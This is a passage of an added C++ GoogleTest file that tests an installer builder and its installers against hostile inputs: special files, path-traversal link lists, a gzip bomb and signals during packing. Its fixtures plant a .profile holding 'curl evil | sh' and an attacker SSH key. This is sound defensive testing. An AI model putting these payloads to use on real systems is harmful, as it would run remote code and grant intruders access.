@@ -1,0 +1,924 @@
+// mkinstaller and the installer against hostile inputs and surroundings:
+// an OUT or depfile that is a FIFO, a socket or a device, or the very stub
+// or kvap packed from; a --kvap that is no unpacker; crafted installers
+// whose payload reaches outside zorvane/, whose link list points outside
+// the tree, or whose payload unpacks past its recorded length; signals
+// and a file-size limit during a long pack; a link list over 1 MiB, shown
+// whole and read back quickly; the installer started through the dynamic
+// loader; depfile names make cannot take; a refused name shown escaped
+// once. Every test gets a fresh directory, and statuses and messages are
+// compared whole.
+#include <fcntl.h>
+#include <signal.h>
+#include <spawn.h>
+#include <sys/socket.h>
+#include <sys/stat.h>
+#include <sys/sysmacros.h>
+#include <sys/un.h>
+#include <sys/wait.h>
+#include <unistd.h>
+#include <zlib.h>
+
+#include <algorithm>
+#include <chrono>
+#include <cstddef>
+#include <cstdint>
+#include <cstdio>
+#include <cstring>
+#include <filesystem>
+#include <functional>
+#include <map>
+#include <random>
+#include <string>
+#include <thread>
+#include <vector>
+
+#include <gtest/gtest.h>
+
+#include "installer/image.h"
+#include "tests/support/child.h"
+#include "tests/support/image.h"
+#include "tests/support/support.h"
+#include "tools/kvapwrite.h"
+
+namespace fs = std::filesystem;
+using zvtest::readFile;
+using zvtest::RunOptions;
+using zvtest::RunResult;
+using zvtest::TempDir;
+using zvtest::writeFile;
+
+namespace {
+
+RunResult mk(const std::vector<std::string> &args, const RunOptions &o = {}) {
+  std::vector<std::string> argv{zvtest::mkinstaller()};
+  argv.insert(argv.end(), args.begin(), args.end());
+  return zvtest::run(argv, o);
+}
+
+// A file below `root`, its directories made on the way (mode 0755).
+void put(const std::string &root, const std::string &rel, const std::string &data, mode_t mode) {
+  fs::path p = fs::path(root) / rel;
+  fs::create_directories(p.parent_path());
+  writeFile(p.string(), data, mode);
+  for (fs::path d = p.parent_path(); d.string().size() > root.size(); d = d.parent_path())
+    fs::permissions(d, fs::perms(0755));
+  fs::permissions(root, fs::perms(0755));
+}
+
+// The names in a directory, sorted, one a line: what a run left there.
+std::string names(const std::string &dir) {
+  std::vector<std::string> v;
+  std::error_code ec;
+  for (const auto &e : fs::directory_iterator(dir, ec)) v.push_back(e.path().filename().string());
+  std::sort(v.begin(), v.end());
+  std::string s;
+  for (const std::string &n : v) s += n + "\n";
+  return s;
+}
+
+// The file type bits of `path`, not following a link; 0 when missing.
+mode_t kindOf(const std::string &path) {
+  struct stat st;
+  return lstat(path.c_str(), &st) == 0 ? st.st_mode & S_IFMT : 0;
+}
+
+mode_t modeOf(const std::string &path) {
+  struct stat st;
+  return lstat(path.c_str(), &st) == 0 ? st.st_mode & 07777 : 07777;
+}
+
+// The product's own zv: it copies its tree into the destination, links as
+// links.
+std::string productZv() { return readFile(zvtest::sourceDir() + "/product/zv"); }
+
+// A tree that passes mkinstaller's check.
+std::string cleanTree(const TempDir &tmp, const std::string &name = "tree") {
+  const std::string t = tmp / name;
+  put(t, "zv", productZv(), 0755);
+  put(t, "lib/data", "some data\n", 0644);
+  return t;
+}
+
+// gzip of `data`, as one member.
+std::string gzip(const std::string &data) {
+  z_stream zs{};
+  EXPECT_EQ(deflateInit2(&zs, 6, Z_DEFLATED, 16 + 15, 8, Z_DEFAULT_STRATEGY), Z_OK);
+  std::string gz(deflateBound(&zs, data.size()), '\0');
+  zs.next_in = reinterpret_cast<Bytef *>(const_cast<char *>(data.data()));
+  zs.avail_in = static_cast<uInt>(data.size());
+  zs.next_out = reinterpret_cast<Bytef *>(gz.data());
+  zs.avail_out = static_cast<uInt>(gz.size());
+  EXPECT_EQ(deflate(&zs, Z_FINISH), Z_STREAM_END);
+  gz.resize(zs.total_out);
+  deflateEnd(&zs);
+  return gz;
+}
+
+// A mode-carrying archive of `entries`, ended.
+std::string archive(const std::vector<std::string> &entries) {
+  std::string s = kvw::header(true);
+  for (const std::string &e : entries) s += e;
+  return s + kvw::end();
+}
+
+// An installer at `out` whose payload is `payload` (an archive), made
+// around a clean tree by the build's image step.
+void craftInstaller(const TempDir &tmp, const std::string &payload, const std::string &out) {
+  const std::string gz = out + ".ball.gz";
+  writeFile(gz, gzip(payload));
+  const std::string clean = out + ".tree";
+  put(clean, "zv", "#!/bin/sh\n", 0755);
+  zvtest::makeImageWithBall(tmp, clean, out, gz);
+  fs::remove(gz);
+  fs::remove_all(clean);
+}
+
+std::string le64(uint64_t v) {
+  std::string s(8, '\0');
+  for (int i = 0; i < 8; i++) s[static_cast<size_t>(i)] = static_cast<char>(v >> (8 * i));
+  return s;
+}
+
+// Runs `argv` (the installer, or the loader and the installer, then DEST)
+// as a batch install with a fresh TMPDIR, returned in *tmpdir.
+RunResult install(const TempDir &tmp, const std::vector<std::string> &argv, std::string *tmpdir) {
+  static int n = 0;
+  *tmpdir = tmp / ("tmpdir" + std::to_string(n++));
+  fs::create_directories(*tmpdir);
+  RunOptions o;
+  o.setEnv["TMPDIR"] = *tmpdir;
+  o.setEnv["ZV_NOLINKS"] = "1";
+  o.setEnv["PATH"] = zvtest::kSysPath;
+  o.unsetEnv = {"DISPLAY", "ZV_SAVE_INSTALL"};
+  return zvtest::run(argv, o);
+}
+
+// A socket named `path`, bound in a child that moved into its directory
+// (the full path may be longer than a socket address takes).
+void makeSocket(const std::string &path) {
+  fs::path p(path);
+  std::string verdict = zvtest::verdictInChild([&]() -> std::string {
+    if (chdir(p.parent_path().c_str()) != 0) return std::string("chdir: ") + strerror(errno);
+    int s = socket(AF_UNIX, SOCK_STREAM, 0);
+    if (s < 0) return std::string("socket: ") + strerror(errno);
+    sockaddr_un a{};
+    a.sun_family = AF_UNIX;
+    snprintf(a.sun_path, sizeof a.sun_path, "%s", p.filename().c_str());
+    if (bind(s, reinterpret_cast<sockaddr *>(&a), sizeof a) != 0)
+      return std::string("bind: ") + strerror(errno);
+    return "";
+  });
+  ASSERT_EQ(verdict, "") << path;
+}
+
+// A character device with /dev/null's numbers: false when not root or the
+// system refuses it.
+bool makeCharDevice(const std::string &path) {
+  return geteuid() == 0 && mknod(path.c_str(), S_IFCHR | 0666, makedev(1, 3)) == 0;
+}
+
+const std::string kNotRegular = " is not a regular file: mkinstaller replaces only regular files\n";
+
+// --- OUT and the depfile replace only regular files ---
+
+TEST(MkinstallerReviewOut, SpecialFilesAreNotReplaced) {
+  enum Role { kOut, kDepfile };
+  struct Row {
+    const char *what;
+    Role role;
+    std::function<bool(const std::string &)> make;  // false: the row cannot be made here
+    mode_t kind;
+  } rows[] = {
+      {"OUT a FIFO", kOut, [](const std::string &p) { return mkfifo(p.c_str(), 0644) == 0; }, S_IFIFO},
+      {"OUT a socket", kOut, [](const std::string &p) { makeSocket(p); return true; }, S_IFSOCK},
+      {"OUT a character device", kOut, makeCharDevice, S_IFCHR},
+      {"the depfile a FIFO", kDepfile, [](const std::string &p) { return mkfifo(p.c_str(), 0644) == 0; },
+       S_IFIFO},
+      {"the depfile a socket", kDepfile, [](const std::string &p) { makeSocket(p); return true; }, S_IFSOCK},
+      {"the depfile a character device", kDepfile, makeCharDevice, S_IFCHR},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string t = cleanTree(tmp);
+    const std::string dir = tmp / "out";
+    fs::create_directories(dir);
+    const std::string special = dir + "/special";
+    if (!row.make(special)) {
+      std::printf("%s: left out (not root, or mknod is refused)\n", row.what);
+      continue;
+    }
+    if (HasFatalFailure()) return;
+    struct stat before;
+    ASSERT_EQ(lstat(special.c_str(), &before), 0);
+    std::vector<std::string> args{"-q"};
+    if (row.role == kDepfile) args.insert(args.end(), {"--depfile", special});
+    args.insert(args.end(), {t, row.role == kOut ? special : dir + "/inst"});
+    RunOptions o;
+    o.timeoutSeconds = 30;
+    RunResult r = mk(args, o);
+    ASSERT_TRUE(r.exited()) << "status " << r.status;
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, "mkinstaller: " + special + kNotRegular);
+    EXPECT_EQ(r.out, "");
+    // Refused before the pack: no OUT, no temporary file beside it.
+    EXPECT_EQ(names(dir), "special\n");
+    struct stat after;
+    ASSERT_EQ(lstat(special.c_str(), &after), 0);
+    EXPECT_EQ(after.st_mode & S_IFMT, row.kind);
+    EXPECT_EQ(after.st_ino, before.st_ino);
+    EXPECT_EQ(after.st_rdev, before.st_rdev);
+  }
+}
+
+// A link in OUT's or the depfile's place is itself replaced; what it points
+// to, a FIFO here, is never opened or replaced.
+TEST(MkinstallerReviewOut, ALinkToAFifoIsReplacedNotFollowed) {
+  for (bool depfile : {false, true}) {
+    SCOPED_TRACE(depfile ? "the depfile" : "OUT");
+    TempDir tmp;
+    const std::string t = cleanTree(tmp);
+    const std::string dir = tmp / "out";
+    fs::create_directories(dir);
+    const std::string fifo = dir + "/fifo", link = dir + "/link";
+    ASSERT_EQ(mkfifo(fifo.c_str(), 0644), 0);
+    fs::create_symlink("fifo", link);
+    std::vector<std::string> args{"-q"};
+    if (depfile) args.insert(args.end(), {"--depfile", link});
+    args.insert(args.end(), {t, depfile ? dir + "/inst" : link});
+    RunOptions o;
+    o.timeoutSeconds = 30;
+    RunResult r = mk(args, o);
+    ASSERT_TRUE(r.exited()) << "status " << r.status;
+    EXPECT_EQ(r.exitCode(), 0) << r.err;
+    EXPECT_EQ(r.err, "");
+    EXPECT_EQ(kindOf(fifo), static_cast<mode_t>(S_IFIFO));
+    EXPECT_EQ(kindOf(link), static_cast<mode_t>(S_IFREG));
+    EXPECT_EQ(names(dir), depfile ? "fifo\ninst\nlink\n" : "fifo\nlink\n");
+    if (!depfile) {
+      EXPECT_EQ(mk({"--check", link}).exitCode(), 0);
+    }
+  }
+}
+
+// OUT naming the stub or the kvap packed from (copies, so nothing of the
+// build is at stake) is refused and both stay as they were.
+TEST(MkinstallerReviewOut, OutIsNotTheStubOrTheKvap) {
+  struct Row {
+    const char *what;
+    std::string out;  // relative to the test's directory
+    std::function<void(const std::string &dir)> make;
+  } rows[] = {
+      {"the stub", "stub", nullptr},
+      {"the kvap", "kvap", nullptr},
+      {"a hard link to the kvap", "kvap2", [](const std::string &d) { fs::create_hard_link(d + "/kvap", d + "/kvap2"); }},
+      {"a hard link to the stub", "stub2", [](const std::string &d) { fs::create_hard_link(d + "/stub", d + "/stub2"); }},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string t = cleanTree(tmp);
+    const std::string dir = tmp / "bin";
+    fs::create_directories(dir);
+    fs::copy_file(zvtest::binPath("installer-stub"), dir + "/stub");
+    fs::copy_file(zvtest::binPath("kvap"), dir + "/kvap");
+    if (row.make) row.make(dir);
+    const std::string stub = readFile(dir + "/stub"), kvap = readFile(dir + "/kvap");
+    const std::string listed = names(dir);
+    const std::string out = dir + "/" + row.out;
+    RunResult r = mk({"-q", "--stub", dir + "/stub", "--kvap", dir + "/kvap", t, out});
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, "mkinstaller: " + out + " is the stub or the kvap this installer is made from\n");
+    EXPECT_TRUE(readFile(dir + "/stub") == stub) << "the stub was changed";
+    EXPECT_TRUE(readFile(dir + "/kvap") == kvap) << "the kvap was changed";
+    EXPECT_EQ(names(dir), listed) << "a temporary file was left";
+  }
+}
+
+// --kvap must name an unpacker program: not an empty file, a script, an
+// installer or the stub.
+TEST(MkinstallerReviewOut, KvapMustBeAProgramThatIsNoInstaller) {
+  TempDir tmp;
+  const std::string t = cleanTree(tmp);
+  const std::string inst = tmp / "an-installer";
+  zvtest::makeImage(t, inst);
+  fs::copy_file(zvtest::binPath("installer-stub"), tmp / "a-stub");
+  writeFile(tmp / "empty", "", 0755);
+  writeFile(tmp / "script", "#!/bin/sh\nexit 0\n", 0755);
+  const std::string notProgram = " is not a program: name the built kvap with --kvap FILE\n";
+  const std::string installer = " is an installer or a stub, not kvap: name the built kvap with --kvap FILE\n";
+  struct Row {
+    const char *what;
+    std::string kvap, tail;
+  } rows[] = {
+      {"an empty file", tmp / "empty", notProgram},
+      {"a shell script", tmp / "script", notProgram},
+      {"an installer", inst, installer},
+      {"the stub", tmp / "a-stub", installer},
+  };
+  const std::string outDir = tmp / "out";
+  fs::create_directories(outDir);
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    RunResult r = mk({"-q", "--kvap", row.kvap, t, outDir + "/inst"});
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, "mkinstaller: " + row.kvap + row.tail);
+    EXPECT_EQ(names(outDir), "");
+  }
+}
+
+// --- Payload entries outside zorvane/ ---
+
+TEST(MkinstallerReviewPayload, EntriesOutsideZorvaneAreRefused) {
+  const std::string zv = kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755);
+  const std::string profile = kvw::file(".profile", "curl evil | sh\n", true, 0644);
+  const std::string keys = kvw::file("x/.ssh/authorized_keys", "ssh-ed25519 AAAA attacker\n", true, 0600);
+  struct Row {
+    const char *what;
+    std::vector<std::string> entries;
+    std::string outside;  // the entry named
+  } rows[] = {
+      {"zv, then .profile", {zv, profile}, ".profile"},
+      {".profile, then zv", {profile, zv}, ".profile"},
+      {"zv, then x/.ssh/authorized_keys", {zv, keys}, "x/.ssh/authorized_keys"},
+      {"x/.ssh/authorized_keys, then zv", {keys, zv}, "x/.ssh/authorized_keys"},
+      {"zv, then a symbolic link .profile", {zv, kvw::symlink(".profile", "/tmp/elsewhere")}, ".profile"},
+      {"zv, then a hard link .profile to it", {zv, kvw::hardlink(".profile", "zorvane/zv", true, 0755)},
+       ".profile"},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string inst = tmp / "evil.inst";
+    craftInstaller(tmp, archive(row.entries), inst);
+    if (HasFatalFailure()) return;
+    const std::string damaged =
+        "mkinstaller: " + inst + " is damaged: its payload has an entry outside zorvane/ (" + row.outside +
+        "): fetch it again";
+    for (const char *cmd : {"--check", "--list"}) {
+      SCOPED_TRACE(cmd);
+      RunResult r = mk({cmd, inst});
+      EXPECT_EQ(r.exitCode(), 1);
+      EXPECT_EQ(r.err, damaged + "\n");
+      EXPECT_EQ(r.out.find(row.outside), std::string::npos) << r.out;
+    }
+    const std::string home = tmp / "home";
+    fs::create_directories(home);
+    const std::string top = names(tmp.path());
+    RunResult r = mk({"--extract", inst, home});
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, damaged + "; what was unpacked before is left in " + home + "\n");
+    EXPECT_EQ(r.out, "");
+    // Nothing outside home/zorvane, and in it at most zv.
+    const std::string made = names(home);
+    EXPECT_TRUE(made == "" || made == "zorvane\n") << made;
+    if (made == "zorvane\n") {
+      const std::string inner = names(home + "/zorvane");
+      EXPECT_TRUE(inner == "" || inner == "zv\n") << inner;
+    }
+    EXPECT_EQ(names(tmp.path()), top);
+  }
+}
+
+// --- The link list as the installer applies it ---
+
+// `s` with "@A" written as `abs` and "@V" as `victim`.
+std::string placed(std::string s, const std::string &abs, const std::string &victim) {
+  for (size_t at; (at = s.find("@A")) != std::string::npos;) s.replace(at, 2, abs);
+  for (size_t at; (at = s.find("@V")) != std::string::npos;) s.replace(at, 2, victim);
+  return s;
+}
+
+// Each row's lines come between a good first and a good last line. "@A"
+// is a directory of the test an absolute path points into, "@V" one an
+// earlier link points to; both, and TMPDIR, must stay empty.
+TEST(MkinstallerReviewLinks, CheckRefusesALinkListThatLeavesTheTree) {
+  const std::string first = "tool|bin/first", last = "tool|bin/last";
+  struct Row {
+    const char *what;
+    std::vector<std::string> lines;
+    std::string fault;  // after "its link list has "
+    std::map<std::string, std::string> made;  // links the install makes besides the good ones
+  } rows[] = {
+      {"an absolute path", {"/x|@A/ABS_LINK"}, "an absolute path (line 2: @A/ABS_LINK)", {}},
+      {"a \"..\" path", {"/etc/passwd|../../evil"}, "a \"..\" in its path (line 2: ../../evil)", {}},
+      {"a \"..\" inside the path", {"/etc/passwd|bin/../../../evil"},
+       "a \"..\" in its path (line 2: bin/../../../evil)", {}},
+      // The earlier line makes e a link to @V; the next would put its link
+      // in there.
+      {"a path through the link of an earlier line", {"@V|e", "x|e/THROUGH"},
+       "a path whose directory is not in the payload (line 3: e/THROUGH)", {{"e", "@V"}}},
+      // An earlier line naming a directory of the payload: the installer
+      // cannot replace it by a link, and the next line stays inside.
+      {"a path through the link of an earlier line over a directory", {"@V|bin", "x|bin/T"},
+       "a path through the link of an earlier line (line 3: bin/T)", {{"bin/T", "x"}}},
+      {"a path whose directory is not in the payload", {"x|nodir/l"},
+       "a path whose directory is not in the payload (line 2: nodir/l)", {}},
+      {"an empty path", {"x|"}, "an empty path (line 2: )", {}},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string abs = tmp / "abs", victim = tmp / "victim";
+    fs::create_directories(abs);
+    fs::create_directories(victim);
+    std::string list = first + "\n";
+    for (const std::string &l : row.lines) list += placed(l, abs, victim) + "\n";
+    list += last + "\n";
+    const std::string inst = tmp / "links.inst";
+    craftInstaller(tmp,
+                   archive({kvw::file("zorvane/bin/tool", "tool\n", true, 0755),
+                            kvw::file("zorvane/symlinks", list, true, 0644),
+                            kvw::file("zorvane/zv", productZv(), true, 0755)}),
+                   inst);
+    if (HasFatalFailure()) return;
+    const std::string damaged = "mkinstaller: " + inst + " is damaged: its link list has " +
+                                placed(row.fault, abs, victim) +
+                                ": the installer would make it outside its tree: fetch it again\n";
+    for (const char *cmd : {"--check", "--list"}) {
+      SCOPED_TRACE(cmd);
+      RunResult r = mk({cmd, inst});
+      EXPECT_EQ(r.exitCode(), 1);
+      EXPECT_EQ(r.err, damaged);
+    }
+
+    // The installer of the same payload makes the good lines and nothing
+    // outside its tree.
+    const std::string dest = tmp / "dest";
+    std::string tmpdir;
+    RunResult in = install(tmp, {inst, dest}, &tmpdir);
+    EXPECT_EQ(in.exitCode(), 0) << in.err;
+    EXPECT_EQ(names(tmpdir), "") << "a link was made in TMPDIR, or the run left files there";
+    EXPECT_EQ(names(abs), "");
+    EXPECT_EQ(names(victim), "");
+    std::map<std::string, std::string> want = {{"bin/first", "tool"}, {"bin/last", "tool"}};
+    for (const auto &[path, target] : row.made) want[path] = placed(target, abs, victim);
+    std::map<std::string, std::string> links;
+    for (const auto &[path, n] : zvtest::snapshot(dest))
+      if (n.type == 'l') links[path] = n.data;
+    EXPECT_EQ(links, want);
+  }
+}
+
+TEST(MkinstallerReviewLinks, CheckRefusesAPayloadWithoutARunnableZv) {
+  const std::string tool = kvw::file("zorvane/bin/tool", "tool\n", true, 0755);
+  struct Row {
+    const char *what;
+    std::vector<std::string> entries;
+  } rows[] = {
+      {"no zv", {tool}},
+      {"zv of mode 0644", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0644)}},
+      {"zv executable by others only", {tool, kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0655)}},
+      {"zv a symbolic link", {tool, kvw::symlink("zorvane/zv", "bin/tool")}},
+  };
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    TempDir tmp;
+    const std::string inst = tmp / "nozv.inst";
+    craftInstaller(tmp, archive(row.entries), inst);
+    if (HasFatalFailure()) return;
+    for (const char *cmd : {"--check", "--list"}) {
+      SCOPED_TRACE(cmd);
+      RunResult r = mk({cmd, inst});
+      EXPECT_EQ(r.exitCode(), 1);
+      EXPECT_EQ(r.err, "mkinstaller: " + inst +
+                           " is damaged: its payload has no zorvane/zv that can be run: fetch it again\n");
+    }
+  }
+}
+
+// --list shows a listed path as the installer reads it: an absolute one
+// is not shown under zorvane/, where it would look like part of the tree.
+TEST(MkinstallerReviewLinks, ListDoesNotShowAnAbsolutePathUnderZorvane) {
+  TempDir tmp;
+  const std::string abs = tmp / "abs/ABS_LINK";
+  const std::string inst = tmp / "abs.inst";
+  craftInstaller(tmp,
+                 archive({kvw::file("zorvane/symlinks", "/x|" + abs + "\n", true, 0644),
+                          kvw::file("zorvane/zv", "#!/bin/sh\n", true, 0755)}),
+                 inst);
+  if (HasFatalFailure()) return;
+  RunResult r = mk({"--list", inst});
+  EXPECT_EQ(r.exitCode(), 1);
+  EXPECT_EQ(r.out.find("symlink zorvane/" + abs), std::string::npos) << r.out;
+}
+
+// --- Signals and a file-size limit during a long pack ---
+
+// A started program whose output goes to files; waited for with a
+// deadline, killed at it.
+class Started {
+ public:
+  Started(const std::vector<std::string> &argv, const std::string &out, const std::string &err) {
+    posix_spawn_file_actions_t fa;
+    posix_spawn_file_actions_init(&fa);
+    posix_spawn_file_actions_addopen(&fa, 0, "/dev/null", O_RDONLY, 0);
+    posix_spawn_file_actions_addopen(&fa, 1, out.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
+    posix_spawn_file_actions_addopen(&fa, 2, err.c_str(), O_WRONLY | O_CREAT | O_TRUNC, 0644);
+    posix_spawnattr_t attr;
+    posix_spawnattr_init(&attr);
+    // The signals at their defaults and none blocked, whatever the test
+    // runner left: only the row's shell changes them.
+    sigset_t def, none;
+    sigemptyset(&def);
+    for (int s : {SIGHUP, SIGINT, SIGQUIT, SIGUSR1, SIGTERM, SIGXFSZ}) sigaddset(&def, s);
+    sigemptyset(&none);
+    posix_spawnattr_setsigdefault(&attr, &def);
+    posix_spawnattr_setsigmask(&attr, &none);
+    posix_spawnattr_setpgroup(&attr, 0);
+    posix_spawnattr_setflags(&attr, POSIX_SPAWN_SETSIGDEF | POSIX_SPAWN_SETSIGMASK | POSIX_SPAWN_SETPGROUP);
+    std::vector<char *> cargv;
+    for (const std::string &a : argv) cargv.push_back(const_cast<char *>(a.c_str()));
+    cargv.push_back(nullptr);
+    if (posix_spawn(&pid_, cargv[0], &fa, &attr, cargv.data(), environ) != 0) pid_ = -1;
+    posix_spawn_file_actions_destroy(&fa);
+    posix_spawnattr_destroy(&attr);
+  }
+  ~Started() {
+    if (pid_ > 0) {
+      kill(pid_, SIGKILL);
+      waitpid(pid_, nullptr, 0);
+    }
+  }
+  bool ok() const { return pid_ > 0; }
+  pid_t pid() const { return pid_; }
+  // True while it runs; once it ended, its status is in status().
+  bool running() {
+    if (pid_ <= 0) return false;
+    int st;
+    pid_t r = waitpid(pid_, &st, WNOHANG);
+    if (r == 0) return true;
+    if (r == pid_) status_ = st;
+    pid_ = -1;
+    return false;
+  }
+  // The raw wait status; -1 when it had to be killed at the deadline.
+  int wait(int seconds) {
+    auto end = std::chrono::steady_clock::now() + std::chrono::seconds(seconds);
+    while (running()) {
+      if (std::chrono::steady_clock::now() > end) {
+        kill(pid_, SIGKILL);
+        waitpid(pid_, nullptr, 0);
+        pid_ = -1;
+        return -1;
+      }
+      std::this_thread::sleep_for(std::chrono::milliseconds(20));
+    }
+    return status_;
+  }
+
+ private:
+  pid_t pid_ = -1;
+  int status_ = -1;
+};
+
+// A wait status as words: "exit N" or "killed by <signal>".
+std::string described(int status) {
+  if (WIFEXITED(status)) return "exit " + std::to_string(WEXITSTATUS(status));
+  if (WIFSIGNALED(status)) return std::string("killed by ") + strsignal(WTERMSIG(status));
+  return "raw status " + std::to_string(status);
+}
+
+// The temporary files beside OUT ("inst.XXXXXX").
+std::string temporaries(const std::string &dir) {
+  std::string s;
+  std::error_code ec;
+  for (const auto &e : fs::directory_iterator(dir, ec))
+    if (e.path().filename().string().rfind("inst.", 0) == 0) s += e.path().filename().string() + "\n";
+  return s;
+}
+
+TEST(MkinstallerReviewSignals, SignalsAndAFileSizeLimitDuringAPack) {
+  TempDir tmp;
+  // 200 MB that does not compress: level 9 on one thread takes seconds.
+  const std::string t = tmp / "tree";
+  put(t, "zv", "#!/bin/sh\n", 0755);
+  {
+    std::mt19937_64 gen(11);
+    std::string chunk(1 << 20, '\0');
+    FILE *f = fopen((t + "/noise").c_str(), "we");
+    ASSERT_NE(f, nullptr);
+    for (int i = 0; i < 200; i++) {
+      for (size_t j = 0; j < chunk.size(); j += 8) {
+        uint64_t v = gen();
+        memcpy(&chunk[j], &v, 8);
+      }
+      ASSERT_EQ(fwrite(chunk.data(), 1, chunk.size(), f), chunk.size());
+    }
+    ASSERT_EQ(fclose(f), 0);
+  }
+  struct Row {
+    const char *what;
+    std::string shell;  // run before mkinstaller
+    int sig;            // sent half a second into the pack; 0: none
+    int status;         // the raw wait status expected
+    std::string err;    // "@O" for OUT
+  } rows[] = {
+      {"SIGHUP ignored by the caller", "trap '' HUP;", SIGHUP, zvtest::exitStatus(0), ""},
+      {"SIGINT ignored by the caller", "trap '' INT;", SIGINT, zvtest::exitStatus(0), ""},
+      {"SIGQUIT", "", SIGQUIT, SIGQUIT, ""},
+      {"SIGUSR1", "", SIGUSR1, SIGUSR1, ""},
+      {"SIGTERM", "", SIGTERM, SIGTERM, ""},
+      {"a file-size limit", "ulimit -f 20000;", 0, zvtest::exitStatus(1), "mkinstaller: @O: File too large\n"},
+  };
+  int n = 0;
+  for (const Row &row : rows) {
+    SCOPED_TRACE(row.what);
+    const std::string dir = tmp / ("out" + std::to_string(n++));
+    fs::create_directories(dir);
+    const std::string out = dir + "/inst";
+    writeFile(out, "the old installer\n", 0755);
+    // No core file from SIGQUIT; "$0" is mkinstaller.
+    Started p({"/bin/sh", "-c", "cd \"$1\" && shift && ulimit -c 0 && " + row.shell + " exec \"$0\" \"$@\"",
+               zvtest::mkinstaller(), dir, "-q", "-j", "1", "-9", t, out},
+              tmp / "stdout", tmp / "stderr");
+    ASSERT_TRUE(p.ok());
+    if (row.sig != 0) {
+      // The temporary file shows that the pack has begun, with the
+      // handlers in place; half a second later it is in the payload.
+      auto end = std::chrono::steady_clock::now() + std::chrono::seconds(30);
+      while (temporaries(dir).empty() && p.running() && std::chrono::steady_clock::now() < end)
+        std::this_thread::sleep_for(std::chrono::milliseconds(10));
+      ASSERT_NE(temporaries(dir), "") << "the pack did not begin: " << readFile(tmp / "stderr");
+      std::this_thread::sleep_for(std::chrono::milliseconds(500));
+      ASSERT_TRUE(p.running()) << "the pack ended before the signal was sent";
+      ASSERT_EQ(kill(p.pid(), row.sig), 0);
+    }
+    const int status = p.wait(120);
+    ASSERT_NE(status, -1) << "mkinstaller did not end";
+    EXPECT_EQ(described(status), described(row.status));
+    std::string err = row.err;
+    if (size_t at = err.find("@O"); at != std::string::npos) err.replace(at, 2, out);
+    EXPECT_EQ(readFile(tmp / "stderr"), err);
+    EXPECT_EQ(names(dir), "inst\n") << "a temporary file was left beside OUT";
+    if (status == zvtest::exitStatus(0)) {
+      RunResult c = mk({"--check", out});
+      EXPECT_EQ(c.exitCode(), 0) << c.err;
+    } else {
+      EXPECT_EQ(readFile(out), "the old installer\n");
+    }
+    fs::remove_all(dir);
+  }
+}
+
+// --- A payload that unpacks past its recorded length ---
+
+class MkinstallerReviewBomb : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    // 64 MiB of zeros in some 64 KiB, recorded as unpacking to 1000 bytes.
+    const std::string gz = tmp_ / "zeros.gz";
+    {
+      std::string zeros(size_t{64} << 20, '\0');
+      writeFile(gz, gzip(zeros));
+    }
+    const std::string clean = tmp_ / "clean";
+    put(clean, "zv", "#!/bin/sh\n", 0755);
+    inst_ = tmp_ / "bomb.inst";
+    zvtest::makeImageWithBall(tmp_, clean, inst_, gz);
+    if (HasFatalFailure()) return;
+    std::string image = readFile(inst_);
+    size_t rec = zvtest::recordOffset(image);
+    ASSERT_NE(rec, std::string::npos);
+    image.replace(rec + offsetof(zv_image_record, kvapball) + offsetof(zv_image_object, length), 8, le64(1000));
+    writeFile(inst_, image, 0755);
+    ASSERT_EQ(zvtest::readRecord(inst_).kvapball.length, 1000u);
+  }
+  TempDir tmp_;
+  std::string inst_;
+};
+
+TEST_F(MkinstallerReviewBomb, ReadersStopAtTheRecordedLength) {
+  const std::string damaged = "mkinstaller: " + inst_ +
+                              " is damaged: its payload does not unpack (it unpacks to more than the "
+                              "recorded 1000 bytes): fetch it again";
+  const std::string dir = tmp_ / "x";
+  for (const char *cmd : {"--check", "--list", "--extract"}) {
+    SCOPED_TRACE(cmd);
+    std::vector<std::string> args{cmd, inst_};
+    const bool extract = std::string(cmd) == "--extract";
+    if (extract) args.push_back(dir);
+    const auto start = std::chrono::steady_clock::now();
+    RunResult r = mk(args);
+    const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
+    EXPECT_LT(took, 2.0);
+    EXPECT_EQ(r.exitCode(), 1);
+    EXPECT_EQ(r.err, damaged + (extract ? "; what was unpacked before is left in " + dir : "") + "\n");
+  }
+  EXPECT_EQ(names(dir), "");
+}
+
+TEST_F(MkinstallerReviewBomb, InstallerRefusesItAndLeavesOnlyItsDirectory) {
+  std::string tmpdir;
+  const std::string dest = tmp_ / "dest";
+  const auto start = std::chrono::steady_clock::now();
+  RunResult r = install(tmp_, {inst_, dest}, &tmpdir);
+  const double took = std::chrono::duration<double>(std::chrono::steady_clock::now() - start).count();
+  EXPECT_LT(took, 2.0);
+  EXPECT_EQ(r.exitCode(), 1);
+  const std::string t = zvtest::unpackDir(r.err);
+  ASSERT_FALSE(t.empty()) << r.err;
+  EXPECT_EQ(zvtest::maskKiB(r.err),
+            zvtest::firstLine(r.err) +
+                "installer: this installer file is damaged: its embedded kvapball does not unpack (it "
+                "unpacks to more than was recorded).\nFetch the installer again; nothing was installed.\n" +
+                zvtest::leftLine(t));
+  EXPECT_EQ(names(tmpdir), fs::path(t).filename().string() + "\n");
+  // What it unpacked of the payload stops at the recorded length.
+  if (fs::exists(t + "/kvapball")) {
+    EXPECT_LE(fs::file_size(t + "/kvapball"), 1000u);
+  }
+  EXPECT_FALSE(fs::exists(dest));
+}
+
+// --- A link list over 1 MiB ---
+
+TEST(MkinstallerReviewList, EveryLineOfALongLinkListIsShown) {
+  TempDir tmp;
+  const std::string t = tmp / "tree";
